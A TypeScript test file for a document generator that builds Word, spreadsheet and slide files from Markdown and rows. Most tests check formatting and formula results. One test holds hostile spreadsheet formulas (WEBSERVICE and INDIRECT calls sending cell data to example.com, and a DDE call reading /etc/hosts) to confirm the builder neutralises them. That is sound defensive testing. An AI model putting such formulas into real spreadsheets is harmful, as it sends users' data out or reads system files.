import { readFileSync } from "node:fs";
import { recordType } from "@orvane/parsers/xls/xls-records";
import { record, words, writtenWorkbook } from "@orvane/parsers/xls/xls-records.fixture";
import { strFromU8, unzipSync } from "fflate";
import { expect, test } from "vitest";
import { textDocument } from "./documents/document.ts";
import { plainWords } from "./markdown.ts";
import { type DocumentKind, fileWords } from "./reading/file-words.ts";
import { type AskedSheet, askedSheet } from "./sheets/asked-sheet.ts";
import { askedSlides } from "./slides/asked-slides.ts";

const common = { author: "Wren", subtitle: "", language: "en-US", personLanguages: [] };

async function read(kind: DocumentKind, bytes: Uint8Array): Promise<string> {
  let text = "";
  for await (const piece of fileWords(kind, bytes)) text += `${piece}\n\n`;
  return text;
}

const partOf = (bytes: Uint8Array, name: string) => strFromU8(unzipSync(bytes)[name]!);

const gif = Buffer.from("R0lGODlhAQABAAAAACwAAAAAAQABAAACAkQBADs=", "base64");

test("all that Markdown says arrives in a document", async () => {
  const markdown = `# Offer
Acme Inc.
1 Main Street

Area is x**2 + y**2, see [our **page**](https://example.com/?a=1&b=2).\uFFFE

3. Third
   - Inside
     1. Deeper

| Item | Price |
|---|---|
| **Oak**<br>tall | $5 |
| | | |

> Quoted

![Our logo](our logo.gif) and ![another](https://example.com/a.png)`;
  const pictures = { "our logo.gif": gif };
  const asked = { ...common, title: "Offer", markdown, pictures };
  const { bytes, leftOut } = await textDocument(asked);
  expect(leftOut).toEqual([expect.stringContaining("https://example.com/a.png is left out")]);
  const text = await read("text", bytes);
  for (const expected of [
    "# Offer\n\nAcme Inc.  \n1 Main Street",
    "x\\*\\*2 + y\\*\\*2",
    "(<https://example.com/?a=1&b=2>)",
    "3. Third\n\n- Inside\n\n  1. Deeper",
    "| Oak tall | $5 |  |",
    "Quoted",
    "another",
  ])
    expect(text).toContain(expected);
  const xml = partOf(bytes, "word/document.xml");
  expect(xml).toContain("<w:tblHeader/>");
  expect(xml).toContain('descr="Our logo"');
  expect(xml).not.toContain("\uFFFE");
});

test("a photo that was taken with the camera turned stands upright", async () => {
  const exif = [
    0x4d, 0x4d, 0, 42, 0, 0, 0, 8, 0, 1, 1, 18, 0, 3, 0, 0, 0, 1, 0, 6, 0, 0, 0, 0, 0, 0,
  ];
  const camera = [0xff, 0xe1, 0, 34, 0x45, 0x78, 0x69, 0x66, 0, 0, ...exif];
  const frame = [0xff, 0xc0, 0, 11, 8, 0, 30, 0, 40, 1, 1, 17, 0];
  const pictures = { "a.jpg": Uint8Array.of(0xff, 0xd8, ...camera, ...frame, 0xff, 0xd9) };
  const { bytes } = await textDocument({
    ...common,
    title: "Trip",
    markdown: "![A](a.jpg)",
    pictures,
  });
  const xml = partOf(bytes, "word/document.xml");
  expect(xml).toMatch(/<a:xfrm rot="5400000">.*<a:ext cx="381000" cy="285750"/);
});

test("HTML becomes what it means, and wide tables go on below", async () => {
  const cells = Array.from({ length: 40 }, (_, index) => `Column${index + 1}`).join("|");
  const markdown = `---
layout: page
---
> [!NOTE] Read this.

<p>Tom &amp; <b>Ann</b></p>
<table><tr><th>Name</th><th>Age</th></tr><tr><td>Ann</td><td>30</td></tr></table>

<img src="http://127.0.0.1/a.png">

|${cells}|
|${"-|".repeat(40)}
|${cells}|`;
  const { bytes, leftOut } = await textDocument({ ...common, title: "T", markdown });
  expect(leftOut).toEqual([expect.stringContaining("http://127.0.0.1/a.png is left out")]);
  const text = await read("text", bytes);
  expect(text).toContain("Tom & Ann");
  expect(text).toContain("| Ann | 30 |");
  expect(text).toContain("Note Read this.");
  expect(text).not.toContain("layout");
  const tables = text.match(/^\| Column1 \|.*$/gm) ?? [];
  expect(tables.length).toBeGreaterThan(3);
  expect(tables.join()).toContain("Column40");
});

/** Each word stands for itself: w1, w2 and so on. */
test.each([
  "Title w1\n===\n\n1) w2\n   + w3\n\n     w4\n\n> - w5\n>   > w6",
  "w1 | w2\n--|--\nw3 \\| w4 | w5\nw6 | w7 | w8\nw9",
  "<details><summary>w1</summary>\n\nw2 <span>w3</span> 3 < 4 w4 > &lt;w5>\n\n</details>",
  "a_w1_b 5*w2*6 [w3] (w4) [w5][] [w6][x] ![w7](x.png) $w8$ ~w9~ `w10`\n\n[x]: https://example.com",
  "1986. w1\n\n+5 w2\n\n    w3\n\n~~~\nw4",
  "# w1\\n\\nw2\\n- w3",
  "w1[^a]\n\n[^a]: w2",
  "Dear <w1>, List<w2> a<b and w3>d\n\n<w4>\nw5\n\n- <div>\n  <w6> w7</div>",
  "w1[^a]\n\n[^a]: | w2 |\n    |--|\n    | w3 |\n\n[^b]: w4",
])("no word is lost of %j", async (markdown) => {
  const { bytes } = await textDocument({ ...common, title: "T", markdown });
  const slides = [{ title: "T", markdown, notes: "" }];
  const deck = askedSlides({ ...common, title: "T", slides });
  const told = [await read("text", bytes), await read("slides", deck.bytes)];
  for (const word of markdown.match(/w\d+/g) ?? [])
    for (const text of told) expect(text).toMatch(new RegExp(`${word}(?!\\d)`));
});

const sheet = (asked: Partial<AskedSheet>) =>
  askedSheet({ ...common, title: "Trees", columns: [], rows: [], ...asked });

test("what a sheet is given is of its kind, and its formulas have results", async () => {
  const { bytes, leftOut } = sheet({
    columns: [
      { title: "Day" },
      { title: "Hours" },
      { title: "Rate", format: "money" },
      { title: "Sum" },
      { title: "Year", format: "number" },
    ],
    rows: [
      ["2026-01-15", 1.5, "$19.99", "=B2*C2", 2026],
      ["2026-01-16", 2, 100, "=B3*C3", 2025],
      ["Total", "=SUM(B2:B3)", null, "=SUM(D2:D3)", "=1/0"],
    ],
    chart: { title: "Hours", column: 1 },
  });
  expect(leftOut).toEqual(["E4: #DIV/0!."]);
  const text = await read("sheets", bytes);
  for (const expected of [
    "A2: 2026-01-15; B2: 1.5; C2: $19.99; D2: $29.99 (=B2*C2); E2: 2026",
    "B4: 3.5 (=SUM(B2:B3)); D4: $229.99 (=SUM(D2:D3))",
    "[Chart: Hours]",
  ])
    expect(text).toContain(expected);
  expect(text).not.toContain("| Total |");
});

test("numbers, dates and truths look as a careful person writes them", async () => {
  const { bytes, leftOut } = sheet({
    title: "Plan",
    language: "es-ES",
    columns: ["Inicio", "Días", "Fin", "Precio", "%", "Version"].map((title) => ({ title })),
    rows: [
      ["3 de marzo de 2026", 14, "=A2+B2", "1.234,50 €", "=B2/B3", "1.10"],
      ["2026-03-04", 28, "=A3-A2", "-5%", "=B3=B2", "1.9"],
      ["=Plan!A2", "٣", "=Other!A1", 7, "=SUM(B2", "1.1"],
    ],
  });
  expect(leftOut).toEqual([
    "C4 is a text: its formula is broken, as there is no other sheet.",
    'E4 is a text: its formula is broken, as ")" is missing.',
  ]);
  const text = await read("sheets", bytes);
  for (const expected of [
    "A2: 2026-03-03; B2: 14; C2: 2026-03-17 (=A2+B2); D2: 1,234.50 €; E2: 50% (=B2/B3); F2: 1.10",
    "D3: -5%; E3: FALSE (=B3=B2)",
    "A4: 2026-03-03 (=A2); B4: 3; C4: =Other!A1; D4: 7.00 €",
  ])
    expect(text).toContain(expected);
});

test("a formula fills the cells that it needs, and others reckon with them", async () => {
  const { bytes, leftOut } = sheet({
    columns: [{ title: "Tree" }, { title: "Count" }, { title: "Large" }],
    rows: [
      ["Oak", 5, "=FILTER(A2:A4,B2:B4>2)"],
      ["Elm", 1, null],
      ["Fir", 3, '=TEXTJOIN("+",TRUE,C2#)'],
      ["Sum", '=SUM(IF(A2:A4="Fir",B2:B4))', "=NETWORKDAYS.INTL(1,7)"],
      ["Tree", "=A2:A4", null],
      ["Last", "taken", null],
    ],
  });
  expect(leftOut).toEqual([
    "B6: only the first value is shown, as the result needs B6:B8, where other cells stand.",
  ]);
  const text = await read("sheets", bytes);
  expect(text).toContain("C2: Oak (=FILTER(A2:A4,B2:B4>2))\nA3: Elm; B3: 1; C3: Fir\n");
  expect(text).toContain('C4: Oak+Fir (=TEXTJOIN("+",TRUE,C2:C3))');
  const xml = partOf(bytes, "xl/worksheets/sheet1.xml");
  expect(xml).toContain('<f t="array" ref="C2:C3">_xlfn._xlws.FILTER(');
  expect(xml).toContain('<f t="array" ref="B5">SUM(IF(');
  expect(xml).toContain("<f>NETWORKDAYS.INTL(");
});

test("a sorted column that no sheet has room for leaves the others their results", async () => {
  const { bytes, leftOut } = sheet({
    columns: ["Count", "Sorted", "Rest", "Large", "Sum"].map((title) => ({ title })),
    rows: [
      [5, null, null, "=FILTER(A:A,A:A>2)", "=SUM(A:A)"],
      [1, "=SORT(A:A)", "=SORT(A2:A1048576)", null, null],
    ],
  });
  expect(leftOut).toEqual([
    "B3 and 1 more: only the first value is shown, as the result is too large.",
  ]);
  const text = await read("sheets", bytes);
  expect(text).toContain("B3: 1 (=SORT(A:A)); C3: 1 (=SORT(A2:A1048576))");
  expect(text).toContain("E2: 6 (=SUM(A:A))");
});

test.each([
  ["SUBTOTAL(3,B2:B3)", "2"],
  ["AGGREGATE(2,6,B2:B3)", "2"],
  ["LOG10(B2)", "3"],
  ["LOG10(MAX(B2,1))", "3"],
  ["SUBTOTAL(9,B2:B3)", "$1,100.00"],
  ["B2*ROWS(B2:B3)", "$2,000.00"],
])("%s of prices looks like %s", async (formula, shown) => {
  const { bytes } = sheet({
    columns: [{ title: "Item" }, { title: "Price" }, { title: "Result" }],
    rows: [
      ["Oak", "$1,000.00", `=${formula}`],
      ["Elm", "$100.00", null],
    ],
  });
  expect(await read("sheets", bytes)).toContain(`C2: ${shown} (=${formula})`);
});

test("a model hears of what it can't have meant", () => {
  const { leftOut } = sheet({
    columns: [{ title: "Share", format: "percent" }, { title: "Sum" }],
    rows: [
      [12, "=SUMME(A2:A3)"],
      ["88%", "=B2"],
      [null, '=WEBSERVICE("https://example.com/?"&A2)'],
      [null, '=WEB_xlfn.SERVICE("https://example.com/")'],
      [null, '=_xlfn.WEBSERVICE("https://example.com/")'],
      [null, `=INDIRECT("'https://example.com/?"&A2&"'#$a.A1")`],
      [null, '=DDE("soffice","/etc/hosts","A1")'],
    ],
  });
  expect(leftOut).toEqual([
    ...["B4", "B5", "B6", "B7", "B8"].map(
      (cell) => `${cell} is a text: its formula reaches outside the sheet.`,
    ),
    '"Share" takes 12 as 12%: write a share of 12% as 0.12 or "12%".',
    "B2 and 1 more: no result here, as SUMME is not known here (functions have their English names).",
  ]);
});

test("results look like what they are, and not like their column", async () => {
  const { bytes } = sheet({
    columns: ["Figure", "Value", "Due", "Found", "Weeks"].map((title) => ({ title })),
    rows: [
      ["Sales", "$1,200.00", "2026-01-15", '=XLOOKUP("Costs",A2:A3,C2:C3)', "=(C3-C2)/4"],
      ["Costs", "$800.00", "2026-02-01", "=INDEX(B2:B3,2)"],
      ["Margin", "=(B2-B3)/B2", "=COUNT(C2:C3)", "=FILTER(C2:C3,B2:B3>0)"],
      ["Ratio", "=B2/B3", null, null],
      ["Lowest", "$1", null, "=IF(B2>B6,1,0)"],
      ["Large", null, "=DAYS360(C2,C3)", '=IF(A2="Sales",COUNTIF(B2:B6,">1000"),0)'],
    ],
  });
  const text = await read("sheets", bytes);
  for (const expected of [
    "D2: 2026-02-01",
    "E2: 4.25 (",
    "D3: $800.00",
    "B4: 33.33% (=(B2-B3)/B2); C4: 2 (=COUNT(C2:C3)); D4: 2026-01-15",
    "B5: 1.5 (=B2/B3); D5: 2026-02-01",
    "D6: 1 (=IF(B2>B6,1,0))",
    "C7: 16 (=DAYS360(C2,C3)); D7: 1 (=IF(",
  ])
    expect(text).toContain(expected);
});

test("sorted moments are the same, however often a sheet is computed", () => {
  const rows = Array.from({ length: 500 }, (_, row) => [
    `=NOW()-${row}`,
    row ? "" : "=SORT(A2:A501)",
  ]);
  expect(sheet({ columns: [{ title: "" }, { title: "" }], rows }).leftOut).toEqual([]);
});

test("each of a list of figures is of its own kind", async () => {
  const { bytes } = sheet({
    columns: [{ title: "Figure" }, { title: "Value" }],
    rows: [
      ["Loan", "$200,000"],
      ["Rate", "5%"],
      ["Months", 360],
      ["Payment", "=PMT(B3/12,B4,-B2)"],
      ["Yearly", "=EFFECT(B3,12)"],
    ],
  });
  expect(await read("sheets", bytes)).toMatch(
    /B3: 5%\n.*B4: 360\n.*B5: \$1,073\.64 .*\n.*B6: 5\.12% /,
  );
});

test.each<[string, string[], unknown[][], string[], RegExp?]>([
  [
    "an invoice has dates and money below each other",
    ["Invoice", "2026-114"],
    [
      ["Date", "2026-12-29"],
      ["Due", "=B2+14"],
      ["Subtotal", "$1,000.00"],
      ["VAT", "=B4*0.2"],
      ["Total", "=B4+B5"],
    ],
    ["B3: 2027-01-12", "B5: $200.00", "B6: $1,200.00"],
  ],
  [
    "rates are as large as they were written",
    ["Loan:money", "Rate:percent", "Interest"],
    [
      [10_000, 3.5, "=A2*B2"],
      [5000, 5, "=A3*B3"],
    ],
    ["B2: 3.5%; C2: $350.00"],
    /"Rate" takes 5 as 5%/,
  ],
  [
    "also where formulas divide them by a hundred",
    ["Loan:money", "Rate:percent", "Interest"],
    [[10_000, 3.5, "=A2*B2/100"]],
    ["B2: 3.5%; C2: $350.00"],
    /"Rate" takes 3.5 as 3.5%/,
  ],
  [
    "hours are no days",
    ["Hours:time", "Rate:money", "Pay"],
    [
      [7.5, 40, "=A2*B2"],
      ["=SUM(A2:A2)", null, "=SUM(C2:C2)"],
    ],
    ["A2: 7.5; B2: $40.00; C2: $300.00", "A3: 7.5 "],
    /"Hours" has plain numbers, which are taken as hours/,
  ],
  [
    "sums of hours are hours",
    ["Mon:time", "All:time", "Extra"],
    [[7.5, "=SUM(A2:A2)", "=B2-7"]],
    ["A2: 7.5; B2: 7.5 (=SUM(A2:A2)); C2: 0.5"],
    /"Mon" has plain numbers/,
  ],
  [
    "a break is as long as the times that it is taken from",
    ["Start", "End", "Break:time", "Hours:time"],
    [["9:00", "17:30", 0.5, "=B2-A2-C2"]],
    ["C2: 0:30; D2: 8:00"],
    /"Break" has plain numbers/,
  ],
  [
    "money is in the currency that its column is named after",
    ["EUR", "Rate", "USD", "Twice"],
    [["€400.00", 1.25, "=A2*B2", "=C2*2"]],
    ["C2: $500.00 (=A2*B2); D2: $1,000.00"],
  ],
  [
    "parts of prices below a title of shares are shares",
    ["Plan", "Change", "Change %", "Yearly"],
    [["$200", "$25", "=B2/A2", "=(A2/B2)^(1/3)-1"]],
    ["C2: 12.5% (=B2/A2); D2: 100% "],
  ],
  [
    "results have no more digits than people read",
    ["Test", "Points"],
    [
      ["One", 88],
      ["Two", 75],
      ["Three", 91],
      ["Average", "=AVERAGE(B2:B4)"],
    ],
    ["B2: 88\n", "B5: 84.67 "],
  ],
  [
    "shares in hundreds are shares",
    ["Year", "Sales", "Change", "More"],
    [
      [1, "$200"],
      [2, "$250", "=(B3-B2)/B2*100", "=B3*C3/100"],
    ],
    ["C3: 25% (=(B3-B2)/B2*100); D3: $62.50"],
  ],
  [
    "a figure named after its share is one",
    ["Figure", "Value"],
    [
      ["Price", "$50"],
      ["Margin", "$10"],
      ["Margin %", "=B3/B2"],
    ],
    ["B4: 20% (=B3/B2)"],
  ],
  [
    "hours that are added to a time lead to one",
    ["Start", "Hours:time", "End:time"],
    [["9:00", 7.5, "=A2+B2/24"]],
    ["B2: 7.5; C2: 16:30"],
    /"Hours" has plain numbers/,
  ],
  [
    "times are no plain numbers, and cost no times",
    ["In", "Out", "Hours:number", "Pay:money"],
    [["9:00", "17:30", "=B2-A2", "=C2*20"]],
    ["C2: 8:30 (=B2-A2); D2: $7.08"],
    /^D2: money times hours is too little/,
  ],
  [
    "whoever works until the next morning has hours below zero, which a model is told",
    ["In", "Out", "Hours"],
    [
      ["9:00", "17:30", "=B2-A2"],
      ["22:00", "6:00", "=(B3-A3)*24"],
      ["22:00", "6:00", "=MOD(B4-A4,1)"],
    ],
    ["C4: 8:00 "],
    /^C3: below zero.* write MOD\(B3-A3,1\)/,
  ],
  [
    "parts of a total are shares",
    ["Item", "Price", "Part"],
    [
      ["Oak", "$30", "=B2/B$4"],
      ["Elm", "$10", "=B3/B$4"],
      ["Total", "=SUM(B2:B3)", "=SUM(C2:C3)"],
    ],
    ["C2: 75% ", "C4: 100% "],
  ],
  [
    "a sum has numbers above it, and a model hears of the others",
    ["Task", "Hours"],
    [
      ["One", "7.5"],
      ["Two", "3h30"],
      ["Total", "=SUM(B2:B3)"],
    ],
    ["B2: 7.5\n", "B4: 7.5 "],
    /^B3: a text, which sums leave out/,
  ],
  [
    "India has groups of its own",
    ["Rate", "Twice"],
    [["₹1,25,000", "=A2*2"]],
    ["A2: ₹125,000.00; B2: ₹250,000.00"],
  ],
  [
    "times are parts of a day, which a model is told",
    ["Hours", "Rate", "Pay", "All"],
    [["7:30", "$40", "=A2*B2", "=A2*24*B2"]],
    ["A2: 7:30; B2: $40.00; C2: $12.50 (=A2*B2); D2: $300.00"],
    /^C2: money times hours is too little/,
  ],
])("%s", async (_name, titles, rows, expected, told) => {
  const columns = titles.map((written) => {
    const [title = "", format] = written.split(":");
    return { title, ...(format && { format }) };
  }) as AskedSheet["columns"];
  const { bytes, leftOut } = sheet({ columns, rows: rows as AskedSheet["rows"] });
  const text = await read("sheets", bytes);
  for (const part of expected) expect(text).toContain(part);
  expect(leftOut).toEqual(told ? [expect.stringMatching(told)] : []);
});

test("no program finds a sheet damaged by its formulas", () => {
  const long = "x".repeat(300);
  const doubled = Array.from(
    { length: 40 },
    (_, at) => `v${at}x,${at ? `v${at - 1}x+v${at - 1}x` : 1},`,
  );
  const { bytes, leftOut } = sheet({
    columns: [{ title: "A" }],
    rows: [
      ["=ROUND(2)"],
      ["=COUNTIFS(A2,1,A3)"],
      [`=${"ABS(".repeat(65)}1${")".repeat(65)}`],
      [`=LEN("${long}")`],
      [`=LET(${doubled.join("")}v39x-v39x)`],
      ["=LET(max,MAX(B:B),a,#N/A,IFNA(a,max))"],
    ],
  });
  expect(leftOut).toEqual([
    "A2 is a text: its formula is broken, as ROUND takes 2 values, and not 1.",
    "A3 is a text: its formula is broken, as COUNTIFS takes its conditions in pairs.",
    "A4 is a text: its formula is broken, as more than 64 functions lie in each other.",
  ]);
  const xml = partOf(bytes, "xl/worksheets/sheet1.xml");
  expect(xml).not.toContain("x".repeat(256));
  expect(xml).toContain("<v>300</v>");
  expect(xml).toContain("_xlfn.LET(_xlpm.v0x,1,");
  expect(xml).toContain("_xlfn.LET(_xlpm.max,MAX(B:B),_xlpm.a,#N/A,_xlfn.IFNA(_xlpm.a,_xlpm.max))");
});

test("cells show what was written, be it small, long or odd", async () => {
  const { bytes, leftOut } = sheet({
    columns: [{ title: "Price", format: "money" }, { title: "Number" }, { title: "Text" }],
    rows: [
      [0.000015, 123456789012, "_x0041_"],
      [3, 5, "=XFE1"],
      ["=A3/7", 1e17, "=A0"],
    ],
  });
  expect(leftOut).toEqual([
    "C3 is a text: its formula is broken, as there is no cell XFE1.",
    "B4 lost its last digits: write long numbers as texts.",
    "C4 is a text: its formula is broken, as there is no cell A0.",
  ]);
  const text = await read("sheets", bytes);
  expect(text).toContain("A2: $0.000015; B2: 123456789012; C2: _x0041_");
});

test("a sheet is valid, whatever it lacks or has too much of", () => {
  const long = "x".repeat(40_000);
  const { bytes, leftOut } = sheet({ columns: [{ title: "A" }], rows: [[long], []] });
  expect(leftOut).toEqual(["A2 is cut at 32767 letters."]);
  expect(partOf(bytes, "xl/worksheets/sheet1.xml")).not.toContain("x".repeat(32_768));
  expect(partOf(sheet({}).bytes, "xl/worksheets/sheet1.xml")).not.toContain("<cols>");
});

test.each([
  ["**What** and *it*, `code`", "What and it, code"],
  ["~~old~~ see [the page](https://example.com/a)", "old see the page (https://example.com/a)"],
  ["10<sup>6</sup> &amp; H<sub>2</sub>O", "10⁶ & H₂O"],
  ["2*3*4, __init__, a_b_c, Price*", "2*3*4, __init__, a_b_c, Price*"],
  ["1. Oak\n  - [x] <name> #5 > 3", "1. Oak\n  - [x] <name> #5 > 3"],
  ["[Ann]: Yes.", "[Ann]: Yes."],
])("%j has its words where nothing can be bold", (written, expected) => {
  expect(plainWords(written)).toBe(expected);
});

test.each([
  [
    "[Ann]: Yes.\n\n[Ben]: No, see [the plan][1].\n\n[1]: https://a.example",
    "[Ann]: Yes.[Ben]: No, see the plan.",
  ],
  [
    "Call `steps[0](event)` or steps[0](event) in __init__",
    "Call steps[0](event) or steps[0](event) in __init__",
  ],
  ["- >5 people", ">5 people"],
  ["\\\\server\\new", "\\\\server\\new"],
  ["\\\\nas\\*\\new", "\\\\nas\\*\\new"],
  ["C:\\temp\\new_file.txt", "C:\\temp\\new_file.txt"],
  [
    "See C:\\temp\\new_file.txt\\nand so\\n\\nQ:\\nWhat?",
    "See C:\\temp\\new_file.txtand soQ:What?",
  ],
  ["| a |\n|---|\n| 2*3*4 |\nSo <name> pays $5", "a2*3*4So <name> pays $5"],
])("no word or sign of %j is lost in a document or on a slide", async (markdown, words) => {
  const wordsIn = (xml: string) =>
    xml
      .replace(/<[^>]+>/g, "")
      .replaceAll("&lt;", "<")
      .replaceAll("&gt;", ">");
  const { bytes } = await textDocument({ ...common, title: "T", markdown, pictures: {} });
  expect(wordsIn(partOf(bytes, "word/document.xml"))).toContain(words);
  const slides = [{ title: "T", markdown, notes: markdown }];
  const deck = askedSlides({ ...common, title: "T", slides });
  expect(wordsIn(partOf(deck.bytes, "ppt/slides/slide2.xml"))).toContain(words);
});

test("raised and lowered letters are read as such", async () => {
  const markdown = "10<sup>6</sup> H<sub>2</sub>O";
  const slides = [{ title: "T", markdown, notes: "" }];
  const { bytes } = await textDocument({ ...common, title: "T", markdown });
  expect(await read("text", bytes)).toContain(markdown);
  const deck = askedSlides({ ...common, title: "T", slides });
  expect(await read("slides", deck.bytes)).toContain(markdown);
});

test("lists count on behind numbered lists inside them, and no page stays empty", async () => {
  const markdown = "1. A\n   1. a\n   2. b\n2. B\n   1. c\n3. C\n\n\\newpage\n\nNext\n\n[TOC]";
  const { bytes, leftOut } = await textDocument({ ...common, title: "T", markdown });
  const text = await read("text", bytes);
  expect(text).toMatch(/1\. A[\s\S]*2\. B[\s\S]*3\. C/);
  const xml = partOf(bytes, "word/document.xml");
  expect(xml).not.toContain("newpage");
  expect(xml).toMatch(/<w:pageBreakBefore\/>(?:(?!<w:p>).)*Next/);
  expect(leftOut).toEqual(["There is no table of contents: [TOC] is left out."]);
});

test("points keep the numbers by which a text speaks of them", async () => {
  const markdown = "2. Budget\n5. Hiring\n   1. Cook\n6. Rent\n9. Office";
  const { bytes } = await textDocument({ ...common, title: "T", markdown });
  const deck = askedSlides({
    ...common,
    title: "T",
    slides: [{ title: "T", markdown, notes: "" }],
  });
  for (const text of [await read("text", bytes), await read("slides", deck.bytes)])
    expect(text).toMatch(/2\. Budget\s+5\. Hiring\s+1\. Cook\s+6\. Rent\s+9\. Office/);
});

test("slides hold lists in lists, and go on where there are too many points", async () => {
  const many = Array.from({ length: 30 }, (_, index) => `- Point ${index + 1}`).join("\n");
  const { bytes } = askedSlides({
    ...common,
    title: "Plan",
    slides: [
      {
        title: "**Why**",
        markdown:
          "- 10<sup>6</sup>m\n- [Call](tel:+431234)\n  - In [summer][1]\n\n[1]: https://example.com",
        notes: "Hi",
      },
      { title: "Many", markdown: many, notes: "" },
      { title: "Nothing", markdown: "", notes: "" },
    ],
  });
  const text = await read("slides", bytes);
  expect(text).toContain(
    "- [Call](<tel:+431234>)\n  - In [summer](<https://example.com/>)\n\n> Hi",
  );
  expect(text).toMatch(/Many \(1\/\d\)[\s\S]*- Point 30\b/);
  const second = partOf(bytes, "ppt/slides/slide2.xml");
  expect(second).toContain('type="title"');
  expect(second).toMatch(/baseline="30000"><\/a:rPr><a:t>6</);
});

test("foreign names stand among the points of a list that runs to the left", async () => {
  const markdown = "- שלום 12% (Acme)\n- Acme Inc.\n\nHello.\n\n- One";
  const asked = { ...common, title: "שלום", language: "he" };
  const { bytes } = await textDocument({ ...asked, markdown });
  const slides = [{ title: "One", markdown, notes: "" }];
  const texts = [
    partOf(bytes, "word/document.xml").split("<w:p>").slice(2),
    partOf(askedSlides({ ...asked, slides }).bytes, "ppt/slides/slide2.xml")
      .split("<a:p>")
      .slice(2),
  ];
  for (const paragraphs of texts) {
    const sides = paragraphs.map((xml) => /<w:bidi\/>|rtl="1"/.test(xml));
    expect(sides.slice(0, 3)).toEqual([true, true, false]);
    expect(paragraphs[1]).toContain("\u200e");
  }
});

test.each(["> ", "1. ", "- "])(
  "a document with thousands of %j in one line is written, and keeps its words",
  async (mark) => {
    const markdown = `${mark.repeat(20_000)}oak\n\nbirch`;
    const { bytes } = await textDocument({ ...common, title: "T", markdown });
    expect(partOf(bytes, "word/document.xml")).toMatch(/oak<[\s\S]*>birch</);
  },
);

test("slides take what fits, and no program finds them damaged", async () => {
  const words = Array.from({ length: 900 }, (_, index) => `word${index}`);
  const deep = Array.from({ length: 12 }, (_, level) => `${"  ".repeat(level)}- Level`).join("\n");
  const slides = [words.join(" "), deep, "0. zero", "40000. many"].map((markdown) => ({
    title: "T",
    markdown,
    notes: "",
  }));
  const { bytes } = askedSlides({ ...common, title: "T", slides });
  const text = await read("slides", bytes);
  expect(text.match(/word\d+/g)).toEqual(words);
  expect(text).toMatch(/0\\?\. zero[\s\S]*40000\\?\. many/);
  const files = unzipSync(bytes);
  const xml = Object.keys(files).map((name) => partOf(bytes, name));
  expect(Math.max(...xml.map((part) => part.split("word").length))).toBeLessThan(250);
  expect(xml.join()).not.toMatch(/lvl="(?:9|\d\d)"|startAt="(?:0|\d{5})"/);
});

const stored = (name: string) =>
  readFileSync(new URL(`../../../parsers/src/${name}`, import.meta.url));
const olderSheet = writtenWorkbook({
  isOlder: true,
  sheets: [[record(recordType.label, ...words(0, 1, 0, 3), "Ash")]],
});

test.each<[DocumentKind, Uint8Array, string[]]>([
  ["text", stored("doc/fixtures/plan.doc"), ["# Quarterly plan", "1. One"]],
  ["slides", stored("ppt/fixtures/plans.ppt"), ["Plans", "1. One"]],
  ["sheets", olderSheet, ["## Sheet 1", "B1: Ash"]],
])("%s of older programs can be read", async (kind, bytes, expected) => {
  const told = await read(kind, bytes);
  for (const part of expected) expect(told).toContain(part);
});
